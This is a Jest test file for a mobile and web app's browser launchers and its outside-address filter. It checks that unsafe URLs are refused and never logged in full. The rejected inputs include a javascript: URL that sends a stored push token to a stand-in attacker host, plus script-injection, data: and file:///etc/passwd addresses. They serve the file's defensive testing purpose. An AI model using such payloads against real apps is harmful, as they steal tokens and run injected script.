/*
 * Checks that both launchers open an acceptable page, report a refusal as `false`, and turn down
 * other addresses before the platform is asked. A helper fakes the platform's way of opening a
 * page, `window.open` on the web and `Linking.openURL` on phones, and records the addresses it
 * receives. The address rule that depends on the backend's own URL is then tested directly,
 * without a launcher.
 */
import { Linking } from 'react-native';

import { browserLauncher as nativeLauncher } from './index.native';
import { webBrowserLauncher as webLauncher } from './webBrowserLauncher';
import type { BrowserLauncher } from './types';
import { outsideAddress } from './outsideAddress';
import { setLogSink } from '@/utils/log';

const PAGE = 'https://verify.example.test/start/vs_1';

type Platform = 'web' | 'native';

/** Makes the platform open the page (true) or refuse it (false). */
function platformOpens(
  platform: Platform,
  opens: boolean,
): { opened: () => string[]; handle?: { opener: unknown } } {
  // Filled by the fake platform, so an empty list means the launcher never asked it to open
  // anything.
  const seen: string[] = [];
  if (platform === 'web') {
    // Starts with a non-null opener, so a later null can only come from the launcher clearing it.
    const handle = { opener: 'app window' as unknown };
    (globalThis as { window?: unknown }).window = {
      open: (url: string) => {
        seen.push(url);
        // Browsers signal a blocked window by returning null, not by throwing.
        return opens ? handle : null;
      },
    };
    return { opened: () => seen, handle };
  }
  jest.mocked(Linking.openURL).mockImplementation(async (url: string) => {
    seen.push(url);
    // On phones a refusal is a rejected promise, which the launcher has to turn into `false`.
    if (!opens) throw new Error('no activity');
  });
  return { opened: () => seen };
}

const launchers: [Platform, BrowserLauncher][] = [
  ['web', webLauncher],
  ['native', nativeLauncher],
];

describe.each(launchers)('browser launcher (%s)', (platform, launcher) => {
  // Taken while the tests are being collected, before any of them replaces `window`, so the hook
  // below restores the real value.
  const originalWindow = (globalThis as { window?: unknown }).window;
  afterEach(() => {
    (globalThis as { window?: unknown }).window = originalWindow;
  });

  it('opens the page and says so', async () => {
    const { opened } = platformOpens(platform, true);
    await expect(launcher.openUrl(PAGE)).resolves.toBe(true);
    expect(opened()).toEqual([PAGE]);
  });

  it('reports a refusal instead of throwing', async () => {
    platformOpens(platform, false);
    await expect(launcher.openUrl(PAGE)).resolves.toBe(false);
  });

  it.each([
    'not an address',
    'javascript:fetch("//evil.example/?t="+localStorage.apns_token)',
    'http://verify.example.test/start/vs_1',
    'intent://verify#Intent;scheme=https;end',
  ])('refuses %s without asking the platform, logging only its origin', async (url) => {
    // The fake platform would accept the page, so a `false` result has to come from the launcher's
    // own check.
    const { opened } = platformOpens(platform, true);
    const lines: unknown[][] = [];
    // Collects the developer log so the test can look at what a refusal writes there.
    setLogSink((values) => lines.push(values));
    try {
      await expect(launcher.openUrl(url)).resolves.toBe(false);
    } finally {
      // Runs even when the expectation fails, so later tests don't keep writing into this list.
      setLogSink(undefined);
    }
    expect(opened()).toEqual([]);
    // These fragments come from the script text, the path and the part after the host; finding one
    // would mean more than the origin was logged.
    expect(JSON.stringify(lines)).not.toMatch(/apns_token|vs_1|verify#/);
  });
});

it('leaves the opened page no handle on the app window', async () => {
  const { handle } = platformOpens('web', true);
  await webLauncher.openUrl(PAGE);
  // With a null opener the page can't reach back into the window that opened it.
  expect(handle?.opener).toBeNull();
});

describe('addresses opened outside the app', () => {
  it.each([
    ['https://verify.example.test/start/vs_1?x=1', 'https://verify.example.test/start/vs_1?x=1'],
    ['HTTPS://maps.example.test/maps/search/?api=1', 'https://maps.example.test/maps/search/?api=1'],
    ['http://localhost:8080/stripe/identity/vs_1', 'http://localhost:8080/stripe/identity/vs_1'],
    ['http://localhost:9090/stripe/identity/vs_1', undefined],
    ['http://verify.example.test/start', undefined],
    ['javascript:alert(1)', undefined],
    [' JavaScript:alert(1)', undefined],
    ['data:text/html,<script>1</script>', undefined],
    ['file:///etc/passwd', undefined],
    ['geo:40.4,-3.7', undefined],
    ['//verify.example.test/start', undefined],
    ['', undefined],
  ])('%j with a local http backend: %p', (url, expected) => {
    expect(outsideAddress(url, { apiBaseUrl: 'http://localhost:8080' })).toBe(expected);
  });

  it('opens no http address at all for a backend on https', () => {
    const rules = { apiBaseUrl: 'https://api.example.test' };
    // Same host as the backend but a different scheme, which is enough for a refusal.
    expect(outsideAddress('http://api.example.test/stripe/identity/vs_1', rules)).toBeUndefined();
    expect(outsideAddress('https://api.example.test/stripe/identity/vs_1', rules)).toBeDefined();
  });
});
